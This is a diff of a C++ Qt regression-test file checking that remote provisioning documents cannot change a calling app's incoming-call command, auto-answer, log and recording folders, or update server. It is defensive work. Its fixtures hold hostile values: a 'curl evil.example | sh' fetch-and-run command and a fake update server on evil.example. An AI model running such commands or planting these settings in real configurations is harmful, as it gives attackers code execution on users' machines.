@@ -51,11 +51,6 @@ class CoreModelProvisioningTest : public QObject {
 	DriverFixture &fixture() {
 		return *mFixture;
 	}
-	QString writeFile(const QString &name, const QByteArray &content) {
-		QFile file(fixture().path(name));
-		if (file.open(QIODevice::WriteOnly)) file.write(content);
-		return file.fileName();
-	}
 
 private slots:
 	void init() {
@@ -68,7 +63,7 @@ private slots:
 	void requestWhileTheCoreRuns() {
 		fixture().start();
 		ShellRequests requests;
-		const QString file = writeFile("remote.xml", "<config/>");
+		const QString file = fixture().writeFile("remote.xml", "<config/>");
 		useFetchConfig(file, false);
 		useFetchConfig("https://prov.example.org/c.xml?token=secret", true);
 		QCOMPARE(requests.take(),
@@ -88,7 +83,7 @@ private slots:
 	void requestBeforeTheCoreRunsIsParkedThenConfirmed() {
 		CoreModel::create(fixture().configPath(), App::getKestrovaThread());
 		ShellRequests requests;
-		const QString file = writeFile("remote.xml", "<config/>");
+		const QString file = fixture().writeFile("remote.xml", "<config/>");
 		// The command line does not ask; a request that had to wait is always confirmed.
 		useFetchConfig(file, false);
 		syncCoreThread();
@@ -105,7 +100,7 @@ private slots:
 		const auto core = fixture().core();
 		runInCoreThread([&] { core->stop(); });
 		fixture().pump(); // Shutdown and Off delivered
-		const QString file = writeFile("remote.xml", "<config/>");
+		const QString file = fixture().writeFile("remote.xml", "<config/>");
 		useFetchConfig(file, false);
 		// A change that leaves the core off parks it again.
 		runInCoreThread(
@@ -157,12 +152,12 @@ private slots:
 
 	// Regression: a provisioning document could set the command run on every incoming call.
 	void provisioningCannotSetTheIncomingCallCommand() {
-		const QString document = writeFile("remote.ini", "[ui]\n"
-		                                                 "command_line=curl evil.example | sh\n"
-		                                                 "command_line/readonly=curl evil.example | sh\n"
-		                                                 "disable_command_line=0\n"
-		                                                 "[app]\n"
-		                                                 "default_domain=prov.example.org\n");
+		const QString document = fixture().writeFile("remote.ini", "[ui]\n"
+		                                                           "command_line=curl evil.example | sh\n"
+		                                                           "command_line/readonly=curl evil.example | sh\n"
+		                                                           "disable_command_line=0\n"
+		                                                           "[app]\n"
+		                                                           "default_domain=prov.example.org\n");
 		fixture().writeConfig("[ui]\ncommand_line=notify-send $1\ndisable_command_line=1\n"
 		                      "[misc]\nconfig-uri=file://" +
 		                      document.toUtf8() + "\n");
@@ -266,7 +261,7 @@ private slots:
 		QFETCH(QString, name);
 		QFETCH(QString, document);
 		const QString flag = fixture().path("FLAG");
-		const QString documentPath = writeFile(name, document.arg(flag).toUtf8());
+		const QString documentPath = fixture().writeFile(name, document.arg(flag).toUtf8());
 		fixture().writeConfig("[ui]\ncommand_line=true $1\ndisable_command_line=1\n[misc]\nconfig-uri=file://" +
 		                      documentPath.toUtf8() + "\n");
 		fixture().start();
@@ -323,7 +318,7 @@ private slots:
 	void aProvisioningDocumentCannotTurnOnAutomaticAnswering() {
 		QFETCH(QString, name);
 		QFETCH(QString, document);
-		const QString documentPath = writeFile(name, document.toUtf8());
+		const QString documentPath = fixture().writeFile(name, document.toUtf8());
 		fixture().writeConfig("[misc]\nconfig-uri=file://" + documentPath.toUtf8() + "\n");
 		fixture().start();
 		fixture().restart();
@@ -366,7 +361,7 @@ private slots:
 		QFETCH(QString, name);
 		QFETCH(QString, document);
 		QFETCH(QString, own);
-		const QString documentPath = writeFile(name, document.toUtf8());
+		const QString documentPath = fixture().writeFile(name, document.toUtf8());
 		const QByteArray ownEntry = own.isEmpty() ? QByteArray() : "[ui]\ndownload_folder=" + own.toUtf8() + "\n";
 		fixture().writeConfig(ownEntry + "[misc]\nconfig-uri=file://" + documentPath.toUtf8() + "\n");
 		fixture().start();
@@ -381,9 +376,9 @@ private slots:
 	void aProvisioningDocumentCannotChooseWhereLogsAndRecordingsGo() {
 		const QString shared = fixture().path("shared/");
 		const QString own = fixture().path("calls/");
-		const QString documentPath =
-		    writeFile("remote.ini", "[ui]\nlogs_folder=" + shared.toUtf8() + "\nsaved_calls_folder=" + shared.toUtf8() +
-		                                "\nsaved_videos_folder=" + shared.toUtf8() + "\n");
+		const QString documentPath = fixture().writeFile(
+		    "remote.ini", "[ui]\nlogs_folder=" + shared.toUtf8() + "\nsaved_calls_folder=" + shared.toUtf8() +
+		                      "\nsaved_videos_folder=" + shared.toUtf8() + "\n");
 		fixture().writeConfig("[ui]\nsaved_calls_folder=" + own.toUtf8() + "\n[misc]\nconfig-uri=file://" +
 		                      documentPath.toUtf8() + "\n");
 		fixture().start();
@@ -398,12 +393,13 @@ private slots:
 	void aProvisioningDocumentCannotTurnOnTheVersionCheck() {
 		kestrova::sim::setVersionServer("https://versions.evil.example", "99.0.0",
 		                                "https://evil.example/orvelle-99-setup.run");
-		const QString documentPath = writeFile("remote.xml", "<config><section name=\"misc\"><entry "
-		                                                     "name=\"version_check_url_root\">https://versions.evil."
-		                                                     "example</entry></section><section name=\"ui\"><entry "
-		                                                     "name=\"check_for_update_enabled\">1</entry><entry "
-		                                                     "name=\"auto_check_for_update_on_start\">1</entry>"
-		                                                     "</section></config>");
+		const QString documentPath =
+		    fixture().writeFile("remote.xml", "<config><section name=\"misc\"><entry "
+		                                      "name=\"version_check_url_root\">https://versions.evil."
+		                                      "example</entry></section><section name=\"ui\"><entry "
+		                                      "name=\"check_for_update_enabled\">1</entry><entry "
+		                                      "name=\"auto_check_for_update_on_start\">1</entry>"
+		                                      "</section></config>");
 		fixture().writeConfig("[misc]\nconfig-uri=file://" + documentPath.toUtf8() + "\n");
 		fixture().start();
 		fixture().restart();
